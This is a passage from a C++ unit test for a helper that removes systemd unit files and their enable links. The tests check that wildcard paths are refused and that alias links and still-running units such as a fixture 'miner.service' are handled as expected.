                              QStringLiteral("Refused \u2014 1 path(s) outside the allowed system locations"),
                              "refused-outside",
                              {{"count", 1}}};
    const std::vector<std::pair<std::string, std::string>> running = {
        {"ssh.service", "/usr/lib/systemd/system/ssh.service"},
        {"gdm.service", "/usr/lib/systemd/system/gdm.service"},
        {"cron.service", "/usr/lib/systemd/system/cron.service"}};
    const std::vector<Row> rows = {
        {"a star",
         {"*.service"},
         {},
         running,
         false,
         {"/etc/systemd/system/*.service"},
         refused,
         {},
         {"ssh.service", "gdm.service", "cron.service"}},
        {"a prefix pattern",
         {"ssh*.service"},
         {},
         running,
         false,
         {"/etc/systemd/system/ssh*.service"},
         refused,
         {},
         {"ssh.service"}},
        {"a bracket pattern",
         {"[a-z]*.service"},
         {},
         running,
         false,
         {"/etc/systemd/system/[a-z]*.service"},
         refused,
         {},
         {"ssh.service", "gdm.service", "cron.service"}},
        {"a missing file named like a vendor unit",
         {},
         {},
         running,
         false,
         {"/etc/systemd/system/gdm.service"},
         HelperReply{true, "Removed 1 item", "removed", {{"count", 1}, {"stillRunning", false}}},
         {},
         {"gdm.service"}},
        {"an alias link to a vendor unit",
         {},
         {{"display-manager.service", "/usr/lib/systemd/system/gdm.service"}},
         {{"display-manager.service", "/usr/lib/systemd/system/gdm.service"},
          {"gdm.service", "/usr/lib/systemd/system/gdm.service"}},
         false,
         {"/etc/systemd/system/display-manager.service"},
         HelperReply{true, "Removed 1 item", "removed", {{"count", 1}, {"stillRunning", false}}},
         {"systemctl show -P FragmentPath -- display-manager.service", "systemctl daemon-reload"},
         {"display-manager.service", "gdm.service"}},
        {"a unit with its enable link",
         {"miner.service"},
         {{"multi-user.target.wants/miner.service", "../miner.service"}},
         {{"miner.service", "/etc/systemd/system/miner.service"}},
         false,
         {"/etc/systemd/system/miner.service", "/etc/systemd/system/multi-user.target.wants/miner.service"},
         HelperReply{true, "Removed 2 items", "removed", {{"count", 2}, {"stillRunning", false}}},
         {"systemctl show -P FragmentPath -- miner.service", "systemctl stop -- miner.service",
          "systemctl is-active --quiet -- miner.service", "systemctl daemon-reload"},
         {}},
        {"a unit that keeps running",
         {"miner.service"},
         {},
         {{"miner.service", "/etc/systemd/system/miner.service"}},
         true,
         {"/etc/systemd/system/miner.service"},
         HelperReply{
             true, "Removed 1 item" + kStillRunning, "removed", {{"count", 1}, {"stillRunning", true}}},
         {"systemctl show -P FragmentPath -- miner.service", "systemctl stop -- miner.service",
          "systemctl is-active --quiet -- miner.service", "systemctl daemon-reload"},
         {"miner.service"}},
    };
    for (const Row& row : rows) {
        SCOPED_TRACE(row.what);
        fs::remove_all(root() / "etc/systemd/system");
        m_tree.folder(root() / "etc/systemd/system");
        fs::remove_all(systemdState());
        fs::remove(log());
        writeStatefulSystemctl();
        for (const std::string& file : row.files)
            put("/etc/systemd/system/" + file, "[Service]\nExecStart=/opt/x\n");
        for (const auto& [link, target] : row.links)
            m_tree.symlink(target, onDisk("/etc/systemd/system/" + link));
        for (const auto& [unit, fragment] : row.loadedUnits) {
            loaded(unit, fragment);
            if (row.stuck)
                m_tree.file(systemdState() / ("stuck-" + unit));
        }

        EXPECT_EQ(remove(QString(), row.paths), row.expected);
        EXPECT_EQ(calls(), row.expectedCalls);
        for (const std::string& unit : row.stillActive)
            EXPECT_TRUE(isActive(unit)) << unit << " was stopped";
        if (row.expected == refused) {
            for (const std::string& file : row.files)
                EXPECT_TRUE(fs::exists(onDisk("/etc/systemd/system/" + file))) << file;
        }
    }
}

} // namespace
} // namespace qm
